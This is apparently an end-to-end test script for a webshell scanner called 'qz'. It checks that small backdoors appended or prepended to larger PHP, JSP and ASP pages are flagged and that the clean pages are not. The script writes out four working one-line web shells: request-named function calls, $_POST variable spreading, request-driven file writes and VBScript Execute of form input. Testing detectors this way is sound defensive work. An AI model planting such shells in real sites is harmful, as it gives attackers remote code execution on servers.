#!/usr/bin/env bash
# A backdoor planted in a larger PHP file or server page as a block of its
# own, before the original code or appended after it, is judged like the small
# script it is: the rules for one-liners only look at small files, so a
# one-liner hidden in a 6 KB library or page used to pass. `qz scan` and
# `qz deepscan` both flag the planted files; the same library or page alone,
# and with a small template block of its own at either end, stays clean.
#
# Env: QZ_BIN (built qz).
set -euo pipefail

: "${QZ_BIN:?QZ_BIN must name the built qz}"
W=$(mktemp -d /tmp/qz-planted-e2e.XXXXXX)
cleanup() { rm -rf "$W"; }
trap cleanup EXIT
fail() { echo "FAIL: $*" >&2; exit 1; }

mkdir -p "$W/bin" "$W/site" "$W/run"
cp "$QZ_BIN" "$W/bin/qz"

# An ordinary library of about 6 KB: a class and its methods.
lib="$W/lib.txt"
{
  echo '<?php'
  echo '/** Renders nested menu items. */'
  echo 'class Menu_Walker {'
  for i in $(seq 1 60); do
    echo "    public function item_$i(\$item, \$depth = 0) { return str_repeat('  ', \$depth) . htmlspecialchars(\$item->title); }"
  done
  echo '}'
} >"$lib"
[ "$(stat -c %s "$lib")" -gt 5000 ] || fail "library too small"

# Two small backdoors that only the rules for small scripts know: a constructor that calls what the
# request names, and the posted array spread into variables, one called on another.
oneliner='<?php class Q { function __construct($f, $v) { $f($v); } } new Q($_GET["f"], $_GET["v"]); ?>'
spread='<?php foreach (array("_POST") as $r) { foreach ($$r as $k => $v) { $$k = $v; } } $fn($arg);'
{ echo "$oneliner"; cat "$lib"; } >"$W/site/planted_before.php"
{ cat "$lib"; echo '?>'; echo "$oneliner"; } >"$W/site/planted_after.php"
{ cat "$lib"; echo '?>'; echo "$spread"; } >"$W/site/planted_after_open.php"
cp "$lib" "$W/site/library.php"

# A JSP listing page of about 7 KB whose loop opens in one block and closes in a later one,
# and a classic ASP page of the same size.
jsp="$W/page.jsp.txt"
{
  echo '<%@ page contentType="text/html; charset=UTF-8" import="java.util.*" %>'
  echo '<html><body><table>'
  echo '<% List<String> names = (List<String>) request.getAttribute("names"); for (String n : names) { %>'
  for i in $(seq 1 90); do echo "<tr><td class=\"c$i\"><%= n %></td><td>column $i of the report</td></tr>"; done
  echo '<% } %>'
  echo '</table></body></html>'
} >"$jsp"
asp="$W/page.asp.txt"
{
  echo '<% Option Explicit %>'
  echo '<html><body><table>'
  for i in $(seq 1 90); do echo "<tr><td><%= Server.HTMLEncode(rs(\"c$i\")) %></td><td>column $i of the report</td></tr>"; done
  echo '</table></body></html>'
} >"$asp"
[ "$(stat -c %s "$jsp")" -gt 6500 ] && [ "$(stat -c %s "$asp")" -gt 6500 ] || fail "pages too small"
# Small page backdoors that only the rules for small pages know: request content written to a
# request-named file, and the request executed as VBScript.
jspw='<%@ page import="java.io.*" %><% String p = request.getParameter("p"); if (p != null) { FileOutputStream o = new FileOutputStream(p); o.write(request.getParameter("t").getBytes()); o.close(); } %>'
aspx='<% Dim s : s = Request.Form("x") : Execute s %>'
{ cat "$jsp"; echo "$jspw"; } >"$W/site/page_planted_after.jsp"
{ echo "$jspw"; cat "$jsp"; } >"$W/site/page_planted_before.jsp"
{ cat "$asp"; echo "$aspx"; } >"$W/site/page_planted_after.asp"
{ echo "$aspx"; cat "$asp"; } >"$W/site/page_planted_before.asp"
cp "$jsp" "$W/site/page.jsp"
cp "$asp" "$W/site/page.asp"
{ echo '<?php include __DIR__ . "/header.php"; ?>'; cat "$lib"; echo '?>'; echo '<?php get_footer(); ?>'; } \
  >"$W/site/library_with_template_blocks.php"

found() {  # file names of black rows, then of suspicious rows marked "S "
  sqlite3 "$W/bin/data.db" "SELECT filepath FROM tbl_b; SELECT 'S ' || filepath FROM tbl_s;"
}

cd "$W/run"
export QZ_LANG=en-US TERM=dumb
for cmd in scan deepscan; do
  rm -f "$W/bin/data.db"
  rc=0
  "$W/bin/qz" $cmd -full "$W/site" >"$W/$cmd.out" 2>"$W/$cmd.err" || rc=$?
  [ $rc = 0 ] || { cat "$W/$cmd.err" >&2; fail "qz $cmd exited with $rc"; }
  got=$(found)
  for f in planted_before.php planted_after.php planted_after_open.php \
    page_planted_after.jsp page_planted_before.jsp page_planted_after.asp page_planted_before.asp; do
    grep -q "^$W/site/$f\$" <<<"$got" || fail "$cmd: $f not black (got: $got)"
  done
  for f in library.php library_with_template_blocks.php page.jsp page.asp; do
    if grep -q "/$f\$" <<<"$got"; then fail "$cmd flags $f"; fi
  done
done
echo "PASS: planted blocks flagged by scan and deepscan; the library and pages alone, and with template blocks, clean"
